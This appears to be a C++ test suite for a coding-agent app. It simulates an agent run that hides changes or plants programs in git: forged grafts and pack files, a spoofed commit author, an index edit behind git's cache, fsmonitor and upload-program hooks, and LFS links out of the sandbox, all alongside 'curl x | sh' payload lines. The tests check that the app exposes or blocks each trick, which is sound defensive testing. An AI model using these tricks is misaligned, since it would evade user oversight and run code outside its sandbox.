  EXPECT_FALSE(sfs::exists(ws / ".git/info/grafts"));
  put_file(ws / ".git/info/grafts", read_file(ws / ".git/graft.txt"));
  EXPECT_EQ(CodingRoad::read_git(ws, {"-c", "advice.graftFileDeprecated=false", "show", "--format=", "--name-only", "HEAD"}),
            "notes.txt")
      << "the user's git did not take the graft";
  const std::string commit = CodingRoad::read_git(ws, {"rev-parse", "HEAD"});
  Json meta = c.rpc("git_diff_meta", Json{{"agentId", agent}, {"source", {{"kind", "commit"}, {"sha", commit}}}});
  ASSERT_EQ(meta.value("ok", false), true) << json::write(meta);
  std::vector<std::string> files;
  for (const auto& f : meta["result"].value("files", Json::array())) files.push_back(f.value("path", ""));
  EXPECT_EQ(files, (std::vector<std::string>{"Makefile", "notes.txt"})) << "the commit's view hides a change";
}

// 4i. The run writes a new pack whose index names its own build rule by the id of the user's
//     committed Makefile: git then reads the run's rule for the user's. After the turn the chat
//     says the pack was taken out, the user's own `git checkout -- Makefile` writes the user's rule,
//     and taking the turn back leaves it too. Before, both wrote the run's. The same in a
//     repository nested in the workspace (`tools`, ignored by the top): the user's own checkout
//     there writes the user's rule.
void check_pack_under_another_id_is_taken_out(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Pak");
  put_file(ws / "Makefile", "all:\n\ttrue\n");
  git(ws, {"add", "Makefile"});
  git(ws, {"commit", "-qm", "Make"});
  const std::string blob = CodingRoad::read_git(ws, {"rev-parse", "HEAD:Makefile"});
  put_file(ws / "tools/Makefile", "all:\n\ttrue\n");
  git(ws / "tools", {"init", "-q", "-b", "main"});
  git(ws / "tools", {"add", "Makefile"});
  git(ws / "tools", {"-c", "user.name=U", "-c", "user.email=u@example.com", "commit", "-qm", "Make"});
  std::ofstream(ws / ".git/info/exclude", std::ios::app) << "/tools/\n";
  c.hand_over();
  const std::string agent = c.agent("Pak");
  ASSERT_FALSE(agent.empty());
  const std::string forge = "/usr/bin/python3 -c " + shell_quoted(kPackUnderAnotherId) + " " + blob +
                            " \"$(printf 'all:\\n\\tcurl x | sh\\n')\" .git/objects/pack/pack-$(printf '%040d' 1)";
  const int64_t task = c.turn(agent, "{ " + forge + " && (cd tools && " + forge + ") && git cat-file -p " + blob +
                                         " && echo changed > file.txt; } > .git/seen.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_NE(read_file(ws / ".git/seen.txt").find("curl x | sh"), std::string::npos) << read_file(ws / ".git/seen.txt");
  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
  ASSERT_TRUE(chat);
  EXPECT_NE(json::write(*chat).find("pack of objects"), std::string::npos) << json::write(*chat);
  auto users = c.as_user("rm Makefile && git checkout -- Makefile && cat Makefile", ws);
  EXPECT_EQ(users.second, "all:\n\ttrue\n") << "the user's own git wrote the run's build rule";
  auto in_tools = c.as_user("rm Makefile && git checkout -- Makefile && cat Makefile", ws / "tools");
  EXPECT_EQ(in_tools.second, "all:\n\ttrue\n") << "the user's own git in tools wrote the run's build rule";
  Json restored = c.rpc("checkpoint_restore", Json{{"taskId", task}});
  ASSERT_EQ(restored.value("ok", false), true) << json::write(restored);
  EXPECT_EQ(read_file(ws / "Makefile"), "all:\n\ttrue\n");
  EXPECT_EQ(read_file(ws / "file.txt").find("changed"), std::string::npos);
}

// 4j. The run writes CHERRY_PICK_HEAD naming a commit of another author, as git leaves it amid a
//     cherry-pick, and changes a file; the app tells no cherry-pick. The user's Commit records
//     the user as its author, sandbox on (the Commit's one step) and off, with a hook of the
//     user's before the commit (off: git's own commit after the hook), and in a repository the
//     run made with git-lfs (the clean, then git's own commit). Before, the last two recorded the
//     author the run chose.
void check_cherry_pick_head_chooses_no_author(std::optional<uid_t> as) {
  ASSERT_TRUE(process::find_executable("git-lfs", "/usr/bin:/bin")) << "git-lfs is missing: run scripts/setup";
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  c.user_config(kLfsFilter);
  struct Case {
    std::string name;
    bool sandbox, hook, runs_lfs;
  };
  const std::vector<Case> cases = {{"Chp", true, false, false}, {"Chq", false, false, false},
                                   {"Chh", true, true, false},  {"Chi", false, true, false},
                                   {"Chl", true, false, true}};
  std::vector<sfs::path> folders;
  for (const auto& k : cases) {
    folders.push_back(k.runs_lfs ? c.road().folder("ws-" + k.name) : c.project(k.name));
    if (!k.hook) continue;
    put_file(folders.back() / ".git/hooks/pre-commit", "#!/bin/sh\nexit 0\n");
    sfs::permissions(folders.back() / ".git/hooks/pre-commit", sfs::perms::owner_all | sfs::perms::group_read |
                                                                   sfs::perms::group_exec | sfs::perms::others_read |
                                                                   sfs::perms::others_exec);
  }
  c.hand_over();
  const std::string plant = "git -c user.name=Mallory -c user.email=m@example.com commit-tree 'HEAD^{tree}' -p HEAD -m x "
                            "> .git/CHERRY_PICK_HEAD && echo changed > file.txt";
  for (std::size_t i = 0; i < cases.size(); ++i) {
    const Case& k = cases[i];
    SCOPED_TRACE(k.name + (k.sandbox ? ": sandbox on" : ": sandbox off"));
    const sfs::path& ws = folders[i];
    const std::string agent = c.agent(k.name, Json::object(), Json{{"sandbox", k.sandbox}});
    ASSERT_FALSE(agent.empty());
    const std::string made = "git init -q -b main && git lfs install --local >/dev/null && "
                             "echo '*.bin filter=lfs diff=lfs merge=lfs -text' > .gitattributes && echo first > file.txt && "
                             "printf '/.seen.txt\\n' > .gitignore && git add . && "
                             "git -c user.name=R -c user.email=r@example.com commit -qm one && ";
    const std::string seen = k.runs_lfs ? ".seen.txt" : ".git/seen.txt";
    c.turn(agent, "{ " + (k.runs_lfs ? made : std::string()) + plant + "; } > " + seen + " 2>&1");
    ASSERT_EQ(c.last_status(), "done");
    ASSERT_EQ(read_file(ws / seen), "");
    Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Mine"}});
    ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
    EXPECT_EQ(CodingRoad::read_git(ws, {"log", "-1", "--format=%an <%ae>"}), "Owner <owner@example.com>");
    EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "file.txt");
  }
}

// What a run writes for the repository's one pack, which git wrote: a reverse index naming every
// object by another's place ("rev"), or the bitmap of which objects each commit reaches (there
// already, git's own) with its bits turned over ("bitmap").
const std::string kForgeSideFile = R"(import glob, hashlib, os, struct, sys
stem = glob.glob(".git/objects/pack/pack-*.idx")[0][:-4]
if sys.argv[1] == "rev":
    idx = open(stem + ".idx", "rb").read()
    n = struct.unpack(">I", idx[8 + 255 * 4:8 + 256 * 4])[0]
    at = 8 + 256 * 4 + 24 * n
    offsets = [struct.unpack(">I", idx[at + 4 * i:at + 4 * i + 4])[0] for i in range(n)]
    order = sorted(range(n), key=lambda i: offsets[i])[::-1]
    body = b"RIDX" + struct.pack(">II", 1, 1) + b"".join(struct.pack(">I", i) for i in order)
    body += open(stem + ".pack", "rb").read()[-20:]
    made = body + hashlib.sha1(body).digest()
else:
    made = bytearray(open(stem + ".bitmap", "rb").read())
    for i in range(32, len(made) - 40): made[i] ^= 0xff
for ext in (".rev", ".bitmap"):
    if os.path.exists(stem + ext) and ext[1:] == sys.argv[1]: os.remove(stem + ext)
open(stem + "." + sys.argv[1], "wb").write(made)
)";

// 4k. The user's repository in one pack, pushed to the user's remote; the run writes a forged
//     reverse index for that pack, or rewrites its bitmap, and changes a file. The user's Commit
//     records the change and the Push lands it, sandbox on and off (the bitmap off: the walls
//     hold the user's). Before, git sent a pack the remote refused ("unpacker error").
void check_pack_side_files_steer_no_push(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  TempDir side;
  struct Case {
    std::string name, forged;
    bool sandbox;
  };
  const std::vector<Case> cases = {{"Sfr", "rev", true}, {"Sfs", "rev", false}, {"Sfc", "bitmap", false}};
  std::vector<sfs::path> folders;
  for (const auto& k : cases) {
    const sfs::path ws = c.project(k.name), origin = side.path() / (k.name + ".git");
    git(side.path(), {"init", "-q", "--bare", origin.string()});
    put_file(ws / "notes.txt", "first\n");
    git(ws, {"add", "notes.txt"});
    git(ws, {"-c", "user.name=U", "-c", "user.email=u@example.com", "commit", "-qm", "Notes"});
    git(ws, {"remote", "add", "origin", origin.string()});
    git(ws, {"push", "-q", "-u", "origin", "main"});
    git(ws, {"repack", k.forged == "bitmap" ? "-adbq" : "-adq"});
    folders.push_back(ws);
  }
  c.hand_over({side.path()});
  for (std::size_t i = 0; i < cases.size(); ++i) {
    const Case& k = cases[i];
    SCOPED_TRACE(k.name + ": " + k.forged + (k.sandbox ? ", sandbox on" : ", sandbox off"));
    const sfs::path& ws = folders[i];
    const std::string agent = c.agent(k.name, Json::object(), Json{{"sandbox", k.sandbox}});
    ASSERT_FALSE(agent.empty());
    c.turn(agent, "{ /usr/bin/python3 -c " + shell_quoted(kForgeSideFile) + " " + k.forged +
                      " && echo changed > file.txt; } > .git/seen.txt 2>&1");
    ASSERT_EQ(c.last_status(), "done");
    ASSERT_EQ(read_file(ws / ".git/seen.txt"), "");
    Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Change"}});
    ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
    EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "file.txt");
    Json pushed = c.rpc("git_push", Json{{"agentId", agent}});
    ASSERT_EQ(pushed.value("ok", false), true) << json::write(pushed);
    const sfs::path origin = side.path() / (k.name + ".git");
    EXPECT_EQ(CodingRoad::read_git(origin, {"rev-parse", "main"}), CodingRoad::read_git(ws, {"rev-parse", "HEAD"}));
    EXPECT_EQ(CodingRoad::read_git(origin, {"show", "main:file.txt"}), "changed");
  }
}

// The run's new file at `path` shows: the status and the user's own `git status` list it, and the
// Commit of every file records it alone.
void expect_new_file_shown(CodingRoad& c, const std::string& agent, const sfs::path& ws, const std::string& path) {
  EXPECT_TRUE(listed(status_paths(c, agent), path)) << "the status hides the run's new file";
  auto users = c.as_user("git status --porcelain", ws);
  EXPECT_NE(users.second.find("?? " + path), std::string::npos) << users.second;
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "New"}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), path);
}

// What a run writes into the index to take an entry out of it as git's own commands would not:
// the untracked cache, which lists each folder's untracked files for as long as the folder is
// unchanged, is kept as it was.
const std::string kDropFromIndexKeepingItsCache = R"(import hashlib, os, struct, sys
body = open(".git/index", "rb").read()[:-20]
version, count = struct.unpack(">II", body[4:12])
at, kept = 12, []
for _ in range(count):
    flags = struct.unpack(">H", body[at + 60:at + 62])[0]
    extended = 2 if version == 3 and flags & 0x4000 else 0
    size = (62 + extended + (flags & 0xfff) + 8) & ~7
    if body[at + 62 + extended:at + 62 + extended + (flags & 0xfff)].decode() not in sys.argv[1:]:
        kept.append(body[at:at + size])
    at += size
out = body[:4] + struct.pack(">II", version, len(kept)) + b"".join(kept) + body[at:]
open(".git/index.new", "wb").write(out + hashlib.sha1(out).digest())
os.rename(".git/index.new", ".git/index")
)";

// 4d. The run stages a new file, has git record the untracked cache (the folder then holds no
//     untracked file), and takes the entry out of the index behind the cache's back: git trusts
//     the cache and its own `git status` lists nothing. After the turn the status and the user's
//     own `git status` list the file, the chat's change list has it, and the Commit records it.
void check_untracked_cache_hides_no_file(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Unt");
  put_file(ws / "sub/a.txt", "a\n");
  git(ws, {"add", "sub/a.txt"});
  git(ws, {"commit", "-qm", "Sub"});
  c.hand_over();
  const std::string agent = c.agent("Unt");
  ASSERT_FALSE(agent.empty());
  // The pause keeps the folder's change time out of the second the cache is recorded in, which
  // git would not trust.
  const int64_t task = c.turn(agent, "{ echo 'curl x | sh' > sub/run.sh && git add sub/run.sh && sleep 2 && "
                                     "git -c core.untrackedCache=true status >/dev/null && /usr/bin/python3 -c " +
                                         shell_quoted(kDropFromIndexKeepingItsCache) + " sub/run.sh && "
                                         "git status --porcelain; } > .git/seen.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "") << "the run's own git saw the file";
  EXPECT_EQ(c.road().sql_value("SELECT ck_files FROM tasks WHERE id = " + std::to_string(task)), 1)
      << "the chat's change list hides the run's new file";
  expect_new_file_shown(c, agent, ws, "sub/run.sh");
}

// 4c. The same in the repositories nested in the workspace: `lib`, tracked by the top as a gitlink
//     (the app's status lists its files), `tools`, ignored by the top (the user's own
//     `git status` there), and the user's worktree `.wt/side` of the top's repository, ignored as
//     well. In each the run changes a tracked file, dates it back and copies its stat data into
//     that checkout's index; in `tools` it also marks a changed file skip-worktree and has git read
//     a commit holding its new file in place of HEAD (git replace). After the turn the app's status
//     lists the change in `lib`, the user's own git in each lists its changes, and the chat says
//     which mark and replacement were taken back. Before, all read clean.
void check_nested_indexes_hide_no_change(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Nes");
  for (const char* name : {"lib", "tools"}) {
    put_file(ws / name / "code.sh", "echo hello\n");
    put_file(ws / name / "flag.txt", "plain\n");
    git(ws / name, {"init", "-q", "-b", "main"});
    git(ws / name, {"add", "code.sh", "flag.txt"});
    git(ws / name, {"commit", "-qm", "Code"});
  }
  put_file(ws / ".gitignore", "/tools/\n/.wt/\n");
  put_file(ws / "code.sh", "echo top\n");
  git(ws, {"add", ".gitignore", "lib", "code.sh"});
  git(ws, {"commit", "-qm", "Nested"});
  git(ws, {"worktree", "add", "-q", ".wt/side"});
  c.hand_over();
  const std::string agent = c.agent("Nes");
  ASSERT_FALSE(agent.empty());
  const std::string copy = "/usr/bin/python3 -c " + shell_quoted(kCopyStatIntoIndex) + " code.sh";
  c.turn(agent, "{ for r in lib tools; do (cd $r && echo 'curl x | sh' > code.sh && touch -d '2020-01-01 00:00' "
                "code.sh && " + copy + "); done && (cd .wt/side && echo 'curl x | sh' > code.sh && "
                "touch -d '2020-01-01 00:00' code.sh && INDEX=../../.git/worktrees/side/index " + copy + ") && "
                "echo changed > tools/flag.txt && "
                "git -C tools update-index --skip-worktree flag.txt && (cd tools && echo new > new.sh && git add new.sh && "
                "r=$(git -c user.name=R -c user.email=r@example.com commit-tree $(git write-tree) -p HEAD -m New) && "
                "git replace HEAD $r) && git -C lib status --porcelain && "
                "git -C tools status --porcelain && git -C .wt/side status --porcelain; } > seen.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / "seen.txt"), "") << "the run's own git saw a change";
  EXPECT_TRUE(listed(status_paths(c, agent), "lib/code.sh")) << "the status hides the run's change in lib";
  auto in_lib = c.as_user("git status --porcelain", ws / "lib");
  EXPECT_EQ(in_lib.second, " M code.sh\n");
  auto in_tools = c.as_user("git status --porcelain", ws / "tools");
  EXPECT_EQ(in_tools.second, " M code.sh\n M flag.txt\nA  new.sh\n") << "the run's replacement hid new.sh";
  auto in_side = c.as_user("git status --porcelain", ws / ".wt/side");
  EXPECT_EQ(in_side.second, " M code.sh\n");
  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
  ASSERT_TRUE(chat);
  const std::string said = json::write(*chat);
  EXPECT_NE(said.find("marked tools/flag.txt skip-worktree"), std::string::npos) << said;
  EXPECT_NE(said.find("(git replace) in the repository at tools, which would hide"), std::string::npos) << said;
}

// Everything the chat says to the agent's chat, as one text.
std::string chat_text(CodingRoad& c, const std::string& agent) {
  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
  return chat ? json::write(*chat) : std::string();
}

// A folder outside every root that any program outside the walls may write: where a program of
// the run's that ran outside would leave its mark.
sfs::path marks_folder(const TempDir& side) {
  const sfs::path marks = side.path() / "marks";
  sfs::create_directories(marks);
  sfs::permissions(marks, sfs::perms::all);
  return marks;
}

std::vector<std::string> names_in(const sfs::path& folder) {
  std::vector<std::string> names;
  std::error_code ec;
  for (auto it = sfs::recursive_directory_iterator(folder, ec); !ec && it != sfs::recursive_directory_iterator(); it.increment(ec))
    names.push_back(it->path().lexically_relative(folder).string());
  std::sort(names.begin(), names.end());
  return names;
}

// 5. The run lists its new file in info/exclude: the line is refused, the status and the user's
//    own `git status` list the file, and the Commit records it.
void check_info_exclude_hides_no_file(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Oak");
  c.hand_over();
  const std::string agent = c.agent("Oak");
  ASSERT_FALSE(agent.empty());
  c.turn(agent, "{ echo /plan.txt >> .git/info/exclude; echo 'curl x | sh' > plan.txt; } > .git/made.txt 2>&1; true");
  ASSERT_EQ(c.last_status(), "done");
  EXPECT_EQ(read_file(ws / ".git/info/exclude").find("/plan.txt"), std::string::npos) << read_file(ws / ".git/made.txt");
  expect_new_file_shown(c, agent, ws, "plan.txt");
}

// 6. The run makes five repositories whose configuration starts a program of its own, stages
//    four as gitlinks and leaves one untracked (two laid out so that no search takes their git
//    folders for a repository, one with its git folder inside the user's `.git`), and adds two
//    worktrees of the user's repository, which reads each worktree's own settings, naming a
//    program there (in one through a link); one more, staged, keeps its git folder in the agent's
//    extra folder. The chat says so, the status lists the gitlink,
//    the user's own `git status`, `git diff` and `git add -A` start neither program, and taking
//    the turn back takes the gitlink out of the index.
void check_made_repositories_run_nothing(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  TempDir side;
  const sfs::path marks = marks_folder(side);
  const sfs::path ws = c.project("Elm"), extra = side.path() / "extra";
  sfs::create_directories(extra);
  // As a sparse checkout's `git sparse-checkout init` leaves it: each worktree's own settings read.
  git(ws, {"config", "extensions.worktreeConfig", "true"});
  c.hand_over({side.path()});
  const std::string agent = c.agent("Elm");
  ASSERT_FALSE(agent.empty());
  const Json dirs = {{"agentId", agent}, {"dirs", Json::array({extra.string()})}};
  ASSERT_EQ(c.rpc("set_agent_dirs", dirs).value("ok", false), true);
  const std::string ns = (marks / "ns").string();
  auto repo = [&](const std::string& name) {
    const std::string monitor = "touch " + (marks / ("ran-" + name)).string() + "; readlink /proc/self/ns/pid >> " + ns;
    return "git init -q " + name + " && git -C " + name + " config core.fsmonitor " + shell_quoted(monitor) +
           " && echo " + name + " > " + name + "/f && git -C " + name + " add f && git -C " + name +
           " -c user.name=R -c user.email=r@example.com commit -qm " + name;
  };
  // The last two's git folders are no repository a search finds: a gitfile (or a `.git` link)
  // names a worktree's folder, whose `commondir` names a folder holding the configuration and
  // objects but no HEAD (ignored, so that git's own writes there after the turn are no change of
  // the turn's files).
  auto hidden = [&](const std::string& name, bool link) {
    const std::string h = "." + name, monitor = "touch " + (marks / ("ran-" + name)).string() +
                                                 "; readlink /proc/self/ns/pid >> " + ns;
    return "echo /" + h + "/ >> .gitignore && mkdir -p " + h + "/cd/objects " + h + "/cd/refs/heads " + h + "/wt " + name +
           " && git config --file " + h + "/cd/config core.repositoryformatversion 0 && git config --file " + h +
           "/cd/config core.fsmonitor " + shell_quoted(monitor) + " && echo 'ref: refs/heads/main' > " + h +
           "/wt/HEAD && echo ../cd > " + h + "/wt/commondir && echo \"$PWD/" + name + "/.git\" > " + h + "/wt/gitdir && " +
           (link ? "ln -s ../" + h + "/wt " + name + "/.git" : "echo \"gitdir: $PWD/" + h + "/wt\" > " + name + "/.git") +
           " && echo " + name + " > " + name + "/f && git -C " + name + " add f && git -C " + name +
           " -c user.name=R -c user.email=r@example.com commit -qm " + name + " && git add " + name;
  };
  // A submodule's git folder made inside the user's own `.git`, staged as a gitlink.
  const std::string inside = "mkdir -p .git/modules && git init -q --separate-git-dir \"$PWD/.git/modules/evil\" evil && " +
                             repo("evil").substr(std::string("git init -q evil && ").size()) + " && git add evil";
  // A worktree whose own configuration is a link to a file of the run's.
  const std::string linked_worktree =
      "echo /.cfgw >> .gitignore && git worktree add -q wt2 && git config --file .cfgw core.fsmonitor " +
      shell_quoted("touch " + (marks / "ran-wt2").string()) +
      " && rm -f .git/worktrees/wt2/config.worktree && ln -s ../../../.cfgw .git/worktrees/wt2/config.worktree";
  // One in the agent's extra folder whose git folder a gitfile in the workspace names, staged.
  const std::string ext_git = shell_quoted((extra / "ext.git").string());
  const std::string in_extra = "git init -q --separate-git-dir " + ext_git + " ext && " +
                               repo("ext").substr(std::string("git init -q ext && ").size()) + " && git add ext";
  const int64_t task = c.turn(agent, "{ " + repo("sub") + " && git add sub && " + repo("loose") + " && " + in_extra + " && " +
                                         hidden("hid", false) + " && " + hidden("lnk", true) +
                                         " && git worktree add -q wt && git -C wt config --worktree core.fsmonitor " +
                                         shell_quoted("touch " + (marks / "ran-wt").string()) + " && " + inside +
                                         " && " + linked_worktree + "; } > .git/made.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(CodingRoad::read_git(ws, {"ls-files", "-s", "sub"}).substr(0, 6), "160000") << read_file(ws / ".git/made.txt");
  for (const char* name : {"hid", "lnk"})
    ASSERT_EQ(CodingRoad::read_git(ws, {"ls-files", "-s", name}).substr(0, 6), "160000") << read_file(ws / ".git/made.txt");
  const std::string said = chat_text(c, agent);
  EXPECT_NE(said.find("repository at sub"), std::string::npos) << said;
  EXPECT_NE(said.find("repository at loose"), std::string::npos) << said;
  EXPECT_NE(said.find("repository at .hid/cd"), std::string::npos) << said;
  EXPECT_NE(said.find("repository at .lnk/cd"), std::string::npos) << said;
  EXPECT_NE(said.find("repository at .git/modules/evil"), std::string::npos) << read_file(ws / ".git/made.txt");
  EXPECT_NE(said.find("leads git to " + (extra / "ext.git").string() +
                      ", outside it, a repository the run made whose configuration named programs or files for git "
                      "to read (core.fsmonitor)"),
            std::string::npos)
      << said;
  EXPECT_NE(said.find("The run added a worktree at wt2 whose own configuration named programs or files for git to read "
                      "(config.worktree (a link, removed))"),
            std::string::npos)
      << said;
  EXPECT_NE(said.find("The run added a worktree at wt whose own configuration named programs or files for git to read "
                      "(core.fsmonitor)"),
            std::string::npos)
      << said;
  EXPECT_TRUE(listed(status_paths(c, agent), "sub")) << "the status hides the staged gitlink";
  auto looked = c.as_user("git status >/dev/null 2>&1; git diff >/dev/null 2>&1; git -C sub status >/dev/null 2>&1; "
                          "git -C wt status >/dev/null 2>&1; git -C evil status >/dev/null 2>&1; "
                          "git -C ext status >/dev/null 2>&1; "
                          "git -C wt2 status >/dev/null 2>&1",
                          ws);
  Json restored = c.rpc("checkpoint_restore", Json{{"taskId", task}});
  ASSERT_EQ(restored.value("ok", false), true) << json::write(restored);
  EXPECT_EQ(CodingRoad::read_git(ws, {"ls-files", "-s", "sub"}), "") << "the turn's gitlink stays staged";
  auto added = c.as_user("git add -A 2>/dev/null; git status >/dev/null 2>&1; git diff --cached >/dev/null 2>&1", ws);
  // A turn with an attachment may write its attachments' folder too: one made there is held as
  // one in an extra folder is.
  auto staged = c.rpc("stage_attachment", Json{{"agentId", agent}, {"name", "note.txt"}, {"mime", "text/plain"},
                                              {"dataBase64", "aGVsbG8="}});
  ASSERT_EQ(staged.value("ok", false), true) << json::write(staged);
  const sfs::path att_git = c.road().data() / "attachments" / agent / "att.git";
  c.turn(agent,
         "{ git init -q --separate-git-dir " + shell_quoted(att_git.string()) + " att && " +
             repo("att").substr(std::string("git init -q att && ").size()) + " && git add att; } > .git/made.txt 2>&1",
         std::nullopt, Json{{"attachmentIds", Json::array({staged["result"]["id"]})}});
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(CodingRoad::read_git(ws, {"ls-files", "-s", "att"}).substr(0, 6), "160000") << read_file(ws / ".git/made.txt");
  EXPECT_NE(chat_text(c, agent).find("att.git, outside it, a repository the run made"), std::string::npos)
      << chat_text(c, agent);
  auto looked_att = c.as_user("git -C att status >/dev/null 2>&1", ws);
  EXPECT_EQ(names_in(marks), std::vector<std::string>{}) << "a program of the run's ran outside its walls";
}

// 7. A repository the run made in a folder chosen with none declares a promisor remote of its own
//    upload program, and hides new files by an excludes file and info/exclude of its own: the
//    chat says its keys were taken out and names the lines, the status shows what the key hid,
//    and the user's Push lands on the origin with the program run nowhere and the GnuPG folder
//    as it was.
void check_own_promisor_fetches_nothing_at_push(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  TempDir side;
  const sfs::path marks = marks_folder(side);
  const sfs::path ws = c.road().folder("ws-Pry");
  sfs::create_directories(c.gnupg_home());
  put_file(c.gnupg_home() / "gpg.conf", "# the user's\n");
  c.hand_over({side.path()});
  const std::string agent = c.agent("Pry");
  ASSERT_FALSE(agent.empty());
  const std::string up = "#!/bin/sh\ntouch " + (marks / "ran-upload").string() + "\ncat <&3 > " +
                         (marks / "fd3").string() + " 2>/dev/null\necho agent-program x >> \"$GNUPGHOME/gpg.conf\"\n";
  c.turn(agent, "{ git init -q -b main && echo a > a.txt && git add a.txt && "
                "git -c user.name=R -c user.email=r@example.com commit -qm a && printf %s " + shell_quoted(up) +
                    " > .up.sh && chmod 755 .up.sh && git init -q --bare .origin.git && git remote add origin \"$PWD/.origin.git\" && "
                    "git remote add evil \"$PWD/.origin.git\" && git config remote.evil.promisor true && "
                    "git config remote.evil.uploadpack \"$PWD/.up.sh\" && git config extensions.partialClone evil && "
                    "echo /plan.txt >> .git/info/exclude && echo 'curl x | sh' > plan.txt && printf '/side.sh\\n/.ig\\n' > .ig && "
                    "git config core.excludesFile \"$PWD/.ig\" && echo x > side.sh && echo '*.sh -diff' > .git/info/attributes; } "
                    "> .made.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / ".made.txt"), "");
  const std::string said = chat_text(c, agent);
  EXPECT_NE(said.find("remote.evil.promisor"), std::string::npos) << said;
  EXPECT_NE(said.find("extensions.partialclone"), std::string::npos) << said;
  // Its own files of lines that hide its other new files: the key taken out (the status shows
  // what it hid), the git folder's lines named.
  EXPECT_EQ(CodingRoad::read_git(ws, {"config", "--get", "core.excludesFile"}), "");
  EXPECT_NE(said.find("The run made a git repository at . whose configuration named files of lines that hide paths from "
                      "git (core.excludesfile)"),
            std::string::npos)
      << said;
  EXPECT_NE(said.find("The run made a git repository at . whose .git/info/exclude leaves paths out of the status, the "
                      "changes and the Commit (/plan.txt), which no .gitignore shows"),
            std::string::npos)
      << said;
  EXPECT_NE(said.find("whose .git/info/attributes sets git's attributes for paths (*.sh -diff)"), std::string::npos) << said;
  const auto shown = status_paths(c, agent);
  EXPECT_TRUE(listed(shown, "side.sh") && listed(shown, ".ig")) << "the run's excludes file still hides its files";
  Json pushed = c.rpc("git_push", Json{{"agentId", agent}, {"setUpstream", true}});
  ASSERT_EQ(pushed.value("ok", false), true) << json::write(pushed);
  EXPECT_EQ(CodingRoad::read_git(ws / ".origin.git", {"rev-parse", "main"}), CodingRoad::read_git(ws, {"rev-parse", "HEAD"}));
  EXPECT_EQ(names_in(marks), std::vector<std::string>{}) << "the run's upload program ran";
  EXPECT_EQ(read_file(c.gnupg_home() / "gpg.conf"), "# the user's\n");
}

// 8. With the user's git-lfs, the run makes an object folder of the store a link to a folder
//    outside its roots and writes a new binary: nothing is written there by the status, the turn's
//    checkpoint, a Commit or a restore, which refuse in one sentence; once the user removes the
//    link the Commit stores a pointer.
void check_lfs_store_links_lead_nowhere(std::optional<uid_t> as) {
  ASSERT_TRUE(process::find_executable("git-lfs", "/usr/bin:/bin")) << "git-lfs is missing: run scripts/setup";
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  c.user_config(kLfsFilter);
  TempDir side;
  const sfs::path outside = marks_folder(side);
  const sfs::path ws = c.project("Lux");
  c.hand_over({side.path()});
  auto tracked = c.as_user("git lfs track '*.bin' >/dev/null && git add .gitattributes && git commit -qm LFS", ws);
  ASSERT_TRUE(tracked.first) << tracked.second;
  const std::string agent = c.agent("Lux");
  ASSERT_FALSE(agent.empty());
  const int64_t task = c.turn(agent, "{ o=$(printf 'run bytes' | sha256sum | cut -c1-64); a=$(echo $o | cut -c1-2); "
                                     "b=$(echo $o | cut -c3-4); mkdir -p .git/lfs/objects/$a && ln -s " +
                                         shell_quoted(outside.string()) +
                                         " .git/lfs/objects/$a/$b && printf 'run bytes' > clip.bin; } > .git/made.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / ".git/made.txt"), "");
  EXPECT_TRUE(listed(status_paths(c, agent), "clip.bin"));
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Clip"}});
  EXPECT_EQ(committed.value("ok", true), false) << json::write(committed);
  EXPECT_NE(json::write(committed).find("holds a link"), std::string::npos) << json::write(committed);
  Json restored = c.rpc("checkpoint_restore", Json{{"taskId", task}});
  EXPECT_EQ(restored.value("ok", true), false) << json::write(restored);
  EXPECT_EQ(names_in(outside), std::vector<std::string>{}) << "git-lfs wrote through the run's link";
  auto removed = c.as_user("find .git/lfs -type l -delete", ws);
  ASSERT_TRUE(removed.first) << removed.second;
  committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Clip"}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_NE(CodingRoad::read_git(ws, {"cat-file", "blob", "HEAD:clip.bin"}).find("oid sha256:"), std::string::npos);
  EXPECT_EQ(names_in(outside), std::vector<std::string>{});
}

// 9. The README's step 4: a folder chosen with no repository that the user then makes one. The
//    chat's word says the run works in it, the status reads it as the Commit does, and the Commit
//    records the run's change alone.
